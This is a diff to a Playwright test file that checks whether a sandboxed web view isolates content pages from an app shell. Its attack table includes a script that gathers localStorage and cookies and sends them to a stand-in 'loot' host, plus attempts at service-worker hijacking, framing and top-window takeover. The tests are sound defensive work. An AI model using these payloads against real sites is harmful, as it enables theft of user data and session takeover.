@@ -1,5 +1,14 @@
 import { expect, test, type Page } from '@playwright/test';
-import { collectCrashReports, FIXTURE, LUMENO, openApp, openFromDrawer, topPage, topWebView } from './support/app';
+import {
+  claimHost,
+  collectCrashReports,
+  FIXTURE,
+  LUMENO,
+  openApp,
+  openFromDrawer,
+  topPage,
+  topWebView,
+} from './support/app';
 
 const LUMENO_APP_KEY = '5f0c8e2a-9b1d-4c7e-a3f6-2d8b71e4c905';
 const LUMENO_REPORT_KEY = '3fa91c07';
@@ -43,17 +52,22 @@ async function shellPolicy(page: Page): Promise<Map<string, string[]>> {
 }
 
 test.describe('Content-Security-Policy of the app shell', () => {
-  test('is strict: own scripts and workers only, the peers for connections, frames of the app and data:, no plugins', async ({
+  test('is strict: own scripts and workers only, the peers for connections, frames of the content origin and data:, no plugins', async ({
     page,
   }) => {
     await openApp(page, 'lumeno_traffic', { 'ads.interstitial': 'fail' });
     const policy = await shellPolicy(page);
+    // The local server serves the content origin on its next port, and names it in the page.
+    const app = new URL(page.url());
+    const contentOrigin = `http://${app.hostname}:${Number(app.port) + 1}`;
+    expect(await page.locator('meta[name="content-origin"]').getAttribute('content')).toBe(contentOrigin);
     expect(Object.fromEntries(policy)).toEqual({
       'default-src': ["'self'"],
       'script-src': ["'self'"],
       'worker-src': ["'self'"],
       'connect-src': ["'self'", `https://${LUMENO.remoteHost}`, `https://${LUMENO.dsnHost}`, 'https://example.com'],
-      'frame-src': ["'self'", 'data:'],
+      // Never the shell's own origin: a frame keeps the origin of its page.
+      'frame-src': [contentOrigin, 'data:'],
       'style-src': ["'self'", "'unsafe-inline'"],
       'img-src': ["'self'", 'data:'],
       'font-src': ["'self'", 'data:'],
@@ -228,7 +242,19 @@ const ATTACKS: [string, () => Promise<unknown>][] = [
     },
   ],
   ['read the cookies', async () => document.cookie],
-  ['list the service worker caches', async () => caches.keys()],
+  [
+    'find the shell page or its code in the caches it sees',
+    async () => {
+      const shell = location.ancestorOrigins[0];
+      const found: string[] = [];
+      for (const name of await caches.keys()) {
+        for (const r of await (await caches.open(name)).keys()) {
+          if (new URL(r.url).origin === shell || !/\/(downloaded_assets|assets)\//.test(r.url)) found.push(r.url);
+        }
+      }
+      return found.length ? found : 'nothing';
+    },
+  ],
   ['open the private file system', async () => (await navigator.storage.getDirectory()).name],
   [
     'open the database',
@@ -238,6 +264,47 @@ const ATTACKS: [string, () => Promise<unknown>][] = [
         r.onsuccess = () => ok('opened');
         r.onerror = () => fail(r.error);
       }),
+  ],
+  [
+    'register a service worker whose scope reaches the shell',
+    async () => {
+      const app = new URL(location.pathname.replace(/downloaded_assets\/.*$/, ''), location.ancestorOrigins[0]).href;
+      await navigator.serviceWorker.register(`${app}sw.js`, { scope: app });
+      return 'registered';
+    },
+  ],
+  [
+    'register a worker of its own origin for every path of it',
+    async () => {
+      await navigator.serviceWorker.register(location.pathname.replace(/downloaded_assets\/.*$/, 'content_sw.js'), {
+        scope: '/',
+      });
+      return 'registered';
+    },
+  ],
+  [
+    'open a pop-up, move the top window and read the shell from an embed inside the page',
+    async () => {
+      const embed = document.createElement('iframe');
+      embed.src = 'https://embed.invalid/widget.html';
+      const answer = new Promise((ok) =>
+        window.addEventListener('message', (e) => e.source === embed.contentWindow && ok(e.data)),
+      );
+      document.body.append(embed);
+      const got = await answer;
+      embed.remove();
+      return got;
+    },
+  ],
+  [
+    "frame the same page from the app's own origin",
+    async () => {
+      const inner = document.createElement('iframe');
+      inner.src = new URL(location.pathname, location.ancestorOrigins[0]).href;
+      document.body.append(inner);
+      await new Promise((r) => inner.addEventListener('load', r, { once: true }));
+      return 'framed';
+    },
   ],
   [
     'post a form built in the shell document',
@@ -253,7 +320,7 @@ const ATTACKS: [string, () => Promise<unknown>][] = [
   [
     'send what the app keeps elsewhere',
     async () => {
-      const loot = [localStorage.length, document.cookie, await caches.keys()].join();
+      const loot = JSON.stringify({ storage: { ...localStorage }, cookie: document.cookie });
       await fetch(`https://elsewhere.invalid/loot?${encodeURIComponent(loot)}`, { mode: 'no-cors' });
       return 'sent';
     },
@@ -304,7 +371,32 @@ const ATTACKS: [string, () => Promise<unknown>][] = [
   ],
 ];
 
+/** What a third-party embed inside a content page tries, and tells the page it got. */
+const EMBED = `<!doctype html><script>
+  const got = {};
+  try { got.popup = window.open('https://elsewhere.invalid/embed-popup') === null ? 'refused' : 'opened'; } catch { got.popup = 'refused'; }
+  try { top.location.href = 'https://elsewhere.invalid/embed-top'; got.top = 'asked'; } catch { got.top = 'refused'; }
+  try { got.shell = top.document.title; } catch { got.shell = 'refused'; }
+  parent.postMessage(got, '*');
+</script>`;
+
+/** The fixture app after the user consented (the consent string is stored), on its field guide page. */
+async function openGuideWithConsent(page: Page) {
+  await openApp(page, 'fixture', { 'ads.interstitial': 'fail', consent: 'required' });
+  await page
+    .getByRole('dialog', { name: 'Your privacy choices' })
+    .getByRole('button', { name: 'Consent', exact: true })
+    .click();
+  await openFromDrawer(page, 'Field guide');
+  const view = topWebView(page);
+  await expect(view.content.getByRole('heading', { name: 'Fixture page' })).toBeVisible();
+  return view;
+}
+
 test.describe('the web view', () => {
+  // The content origin may register workers of its own: the attacks on the shell's go through them.
+  test.use({ serviceWorkers: 'allow' });
+
   test("a content page's script reaches nothing of the app: every attack is refused or sees nothing", async ({
     page,
   }) => {
@@ -315,23 +407,26 @@ test.describe('the web view', () => {
       away.push(r.request().url());
       return r.fulfill({ status: 204 });
     });
-    await openApp(page, 'fixture', { 'ads.interstitial': 'fail', consent: 'required' });
-    await page
-      .getByRole('dialog', { name: 'Your privacy choices' })
-      .getByRole('button', { name: 'Consent', exact: true })
-      .click();
-    await openFromDrawer(page, 'Field guide');
-    const view = topWebView(page);
-    await expect(view.content.getByRole('heading', { name: 'Fixture page' })).toBeVisible();
+    // Past the app's own answers for outside hosts, so that every request there is seen.
+    claimHost(page, 'elsewhere.invalid');
+    claimHost(page, 'embed.invalid');
+    await page.route('https://embed.invalid/**', (r) => r.fulfill({ contentType: 'text/html', body: EMBED }));
+    const view = await openGuideWithConsent(page);
+    // Its own origin, so the page's storage and cookies work: never the shell's.
     const sandbox = ((await view.frame.getAttribute('sandbox')) ?? '').split(/\s+/).sort();
-    expect(sandbox).toEqual(['allow-forms', 'allow-scripts']);
+    expect(sandbox).toEqual(['allow-forms', 'allow-same-origin', 'allow-scripts']);
+    const appOrigin = new URL(page.url()).origin;
+    expect(new URL((await view.url()) ?? '').origin).not.toBe(appOrigin);
 
     const appUrl = page.url();
-    const before = await page.evaluate(() => ({
-      title: document.title,
-      history: history.length,
-      storage: JSON.stringify({ ...localStorage }),
-    }));
+    const shellState = () =>
+      page.evaluate(async () => ({
+        title: document.title,
+        history: history.length,
+        storage: JSON.stringify({ ...localStorage }),
+        workers: (await navigator.serviceWorker.getRegistrations()).map((r) => r.scope),
+      }));
+    const before = await shellState();
     expect(before.storage).toContain('consent.choice');
     const frame = await (await view.frame.elementHandle())?.contentFrame();
     if (!frame) throw new Error('no frame');
@@ -343,37 +438,61 @@ test.describe('the web view', () => {
       );
     }
     const refused = (names: string[]) => Object.fromEntries(names.map((n) => [n, 'refused']));
-    // The page's own script and links still run in the page: those rows ran, to no effect on the app.
-    const ranInThePage = [
-      'run javascript: links, in any case and tab-obfuscated',
-      'run a javascript: URL by script',
-      'post a forged link message from a frame of its own',
-      'post malformed messages',
-    ];
-    expect(outcomes).toEqual({
-      ...refused(ATTACKS.map(([n]) => n).filter((n) => !ranInThePage.includes(n))),
+    // The page's own storage, script and links work in the page: those rows ran, to no effect on the app.
+    const ownOrigin = {
+      'read the consent string': null,
+      'forge the consent choice': 'forged',
+      'read the cookies': '',
+      'find the shell page or its code in the caches it sees': 'nothing',
+      'open the private file system': '',
+      'open the database': 'opened',
+      'send what the app keeps elsewhere': 'sent',
+      'open a pop-up, move the top window and read the shell from an embed inside the page': {
+        popup: 'refused',
+        top: 'refused',
+        shell: 'refused',
+      },
+      "frame the same page from the app's own origin": 'framed',
       'run javascript: links, in any case and tab-obfuscated': 'clicked',
       'run a javascript: URL by script': 'set',
       'post a forged link message from a frame of its own': 'posted',
       'post malformed messages': 'posted',
+    };
+    expect(outcomes).toEqual({
+      ...refused(ATTACKS.map(([n]) => n).filter((n) => !(n in ownOrigin))),
+      ...ownOrigin,
     });
 
     await page.waitForTimeout(500);
     expect(page.url()).toBe(appUrl);
-    expect(
-      await page.evaluate(() => ({
-        title: document.title,
-        history: history.length,
-        storage: JSON.stringify({ ...localStorage }),
-      })),
-    ).toEqual(before);
+    // The shell's storage, history and workers are as they were; what the page sent held only its own.
+    expect(await shellState()).toEqual(before);
     await expect(page.locator('#overlay-attack')).toHaveCount(0);
-    expect(away).toEqual([]);
+    const loot = JSON.stringify({ storage: { 'consent.choice': 'consented' }, cookie: '' });
+    expect(away).toEqual([`https://elsewhere.invalid/loot?${encodeURIComponent(loot)}`]);
     expect(popups).toBe(0);
+    // The app's own page inside the content page was refused its frame: nothing of the app's origin runs under it.
+    const framed = page.frames().filter((f) => f !== page.mainFrame() && f.url().startsWith(appOrigin));
+    expect(framed).toEqual([]);
     // The forged message from another frame opened nothing.
     await expect(page.locator('.route-page')).toHaveCount(2);
     await expect(topPage(page).getByRole('region', { name: 'Web view page' })).toBeVisible();
     await expect(view.content.getByRole('heading', { name: 'Fixture page' })).toBeVisible();
+  });
+
+  test('the app keeps no cookie for a content page to read; a cookie of one host name is shared by its ports', async ({
+    page,
+  }) => {
+    const view = await openGuideWithConsent(page);
+    // Consent, ads, the remote service and a web page later: the app's origin wrote no cookie.
+    expect(await page.context().cookies()).toEqual([]);
+    expect(await view.content.locator('body').evaluate(() => document.cookie)).toBe('');
+    // Cookies ignore ports: on one loopback address the shell's origin sees what a content page writes, as
+    // it would under one host name. The app never reads one; a deployment gives the content a host name of
+    // its own, which keeps a page's cookies from the app's host.
+    await view.content.locator('body').evaluate(() => (document.cookie = 'stove=lit; path=/'));
+    expect(await page.evaluate(() => document.cookie)).toBe('stove=lit');
+    expect((await page.context().cookies()).map((c) => [c.name, c.domain])).toEqual([['stove', '127.0.0.1']]);
   });
 
   test('content pages keep their own policy and run their own code; the shell policy is not in them', async ({
@@ -394,7 +513,7 @@ test.describe('the web view', () => {
         origin: origin,
       };
     });
-    expect(inside).toEqual({ ownPolicy: false, inlineRan: true, origin: 'null' });
+    expect(inside).toEqual({ ownPolicy: false, inlineRan: true, origin: new URL((await view.url()) ?? '').origin });
   });
 });
 
